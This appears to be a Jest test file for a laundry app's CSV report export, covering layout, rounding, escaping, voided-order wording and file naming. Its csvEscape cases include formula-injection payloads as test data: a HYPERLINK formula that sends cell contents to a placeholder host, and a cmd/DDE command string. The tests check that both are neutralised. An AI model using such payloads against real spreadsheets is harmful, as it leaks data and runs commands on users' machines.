/*
 * Pins down the exact text of the exported report, line by line, along with its escaping, its file
 * name and the on-screen wording for voided orders. Expected lines are written out in full, so any
 * change in layout, rounding or quoting shows up here.
 */
import { voidedLine } from './reportTexts';
import { buildCsv, csvEscape, csvFileName, type CsvReport } from './csv';

/**
 * A base with no rows and no voided entry; tests spread it and override only the part they
 * examine.
 */
const emptyReport: CsvReport = {
  summary: { period: 'daily', order_count: 0, total_sales: 0, total_items_sold: 0 },
  serviceRows: [],
  staffRows: [],
  periodText: 'Daily',
  generatedAt: '6/7/2024, 3:04:05 PM',
};

describe('buildCsv', () => {
  it('writes every section line by line, with two-decimal amounts and escaped names', () => {
    // The input mixes a comma, double quotes and amounts with too many or too few decimals, so
    // that one report meets every formatting rule.
    const csv = buildCsv({
      summary: { period: 'custom', order_count: 3, total_sales: 234.5, total_items_sold: 7 },
      serviceRows: [
        {
          service_id: 1,
          service_name: 'Wash, Dry & Fold',
          service_unit: 'kg',
          quantity_sold: 5,
          total_revenue: 200,
        },
        {
          service_id: 2,
          service_name: 'The "Big" Blanket',
          service_unit: 'item',
          quantity_sold: 2,
          total_revenue: 34.5,
        },
      ],
      staffRows: [
        { user_id: 7, username: 'maria', order_count: 2, total_revenue: 1234.567 },
        { user_id: 8, username: 'jo,se', order_count: 1, total_revenue: 0.1 },
      ],
      periodText: '2024-06-01 to 2024-06-07',
      generatedAt: '6/7/2024, 3:04:05 PM',
    });
    // The time is quoted because it contains a comma, inner quotes are doubled, and 1234.567
    // becomes 1234.57 without a thousands separator.
    expect(csv.split('\n')).toEqual([
      'Lavora Reports',
      'Period,2024-06-01 to 2024-06-07',
      'Generated At,"6/7/2024, 3:04:05 PM"',
      '',
      'Sales Summary',
      'Orders,Total Sales,Items Sold',
      '3,234.50,7',
      '',
      'Service Report',
      'Service,Quantity Sold,Revenue',
      '"Wash, Dry & Fold",5,200.00',
      '"The ""Big"" Blanket",2,34.50',
      '',
      'Staff Report',
      'Staff,Orders,Revenue',
      'maria,2,1234.57',
      '"jo,se",1,0.10',
    ]);
    // Lines are joined without a final newline, so the last row is also the last line.
    expect(csv.endsWith('\n')).toBe(false);
  });

  it('writes summed weights to one decimal where they are not whole, and revenue to the centavo', () => {
    // SQLite's sums of 3.4 kg and 2.3 kg, and of their subtotals at 35 and 45.50.
    const csv = buildCsv({
      ...emptyReport,
      summary: {
        period: 'daily',
        order_count: 2,
        total_sales: 3.4 * 35 + 2.3 * 45.5,
        total_items_sold: 3.4 + 2.3 + 1,
      },
      serviceRows: [
        {
          service_id: 1,
          service_name: 'Wash & Fold',
          service_unit: 'kg',
          quantity_sold: 3.4 + 2.3,
          total_revenue: 3.4 * 35 + 2.3 * 45.5,
        },
        {
          service_id: 2,
          service_name: 'Tiny',
          service_unit: 'KG',
          quantity_sold: 0.1,
          total_revenue: 0.1 * 0.1,
        },
      ],
    });
    // Revenue is 3.4 × 35 + 2.3 × 45.5 = 119 + 104.65 = 223.65, and the items are 3.4 + 2.3 + 1 =
    // 6.7. The unit is left out of the quantity column.
    expect(csv.split('\n').slice(6)).toEqual([
      '2,223.65,6.7',
      '',
      'Service Report',
      'Service,Quantity Sold,Revenue',
      'Wash & Fold,5.7,223.65',
      'Tiny,0.1,0.01',
    ]);
  });

  it('keeps the service title and header without rows and ends there without staff rows', () => {
    const lines = buildCsv(emptyReport).split('\n');
    // The staff section vanishes whole, title and header included, while the service section keeps
    // both.
    expect(lines.slice(6)).toEqual([
      '0,0.00,0',
      '',
      'Service Report',
      'Service,Quantity Sold,Revenue',
    ]);
  });

  it('writes the voided line after the sales summary only when orders were voided', () => {
    // A count of zero must give the same file as no voided entry at all.
    expect(buildCsv({ ...emptyReport, voided: { count: 0, total: 0 } })).toBe(
      buildCsv(emptyReport)
    );
    const lines = buildCsv({ ...emptyReport, voided: { count: 2, total: 1250.5 } }).split('\n');
    // The voided line sits directly under the figures at index 7 and pushes the blank line to
    // index 8.
    expect(lines.slice(6, 9)).toEqual(['0,0.00,0', 'Voided Orders,2,1250.50', '']);
  });
});

// One order takes the singular and three the plural, and amounts keep both decimals.
describe('voidedLine', () => {
  it.each([
    [1, 120, 'Voided: 1 order, ₱120.00'],
    [3, 45.5, 'Voided: 3 orders, ₱45.50'],
  ])('says %i voided orders as %p', (count, total, text) => {
    expect(voidedLine(count, total)).toBe(text);
  });
});

describe('csvEscape', () => {
  // The type matters as well as the text: the number -2 is written as it is, while the string
  // "-2+3" gets a leading quote. Only the first character counts, so "a=b" is left alone, and
  // outer spaces are kept.
  it.each([
    ['Wash & Fold', 'Wash & Fold'],
    ['  padded  ', '  padded  '],
    ['a,b', '"a,b"'],
    ['say "hi"', '"say ""hi"""'],
    ['two\nlines', '"two\nlines"'],
    // Spreadsheets break rows on a bare carriage return, so it is quoted as well.
    ['carriage\rreturn', '"carriage\rreturn"'],
    [42, '42'],
    [-2, '-2'],
    // Text a spreadsheet would evaluate is defused with a leading quote, then quoted as usual.
    ['=HYPERLINK("http://x"&A1,"Click")', '"\'=HYPERLINK(""http://x""&A1,""Click"")"'],
    ["+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A2)', "'@SUM(A1:A2)"],
    ['\tTab', "'\tTab"],
    ['\rreturn', '"\'\rreturn"'],
    ['a=b', 'a=b'],
  ])('%j → %j', (value, expected) => {
    expect(csvEscape(value)).toBe(expected);
  });
});

describe('csvFileName', () => {
  it('names the file by period and the millisecond of the export', () => {
    // The time is passed in rather than read from the clock, which makes the name predictable
    // here; two exports of one period are told apart only by that number.
    expect(csvFileName('daily', 1717772645123)).toBe('lavora-report-daily-1717772645123.csv');
    expect(csvFileName('custom', 1717772645124)).toBe('lavora-report-custom-1717772645124.csv');
  });
});
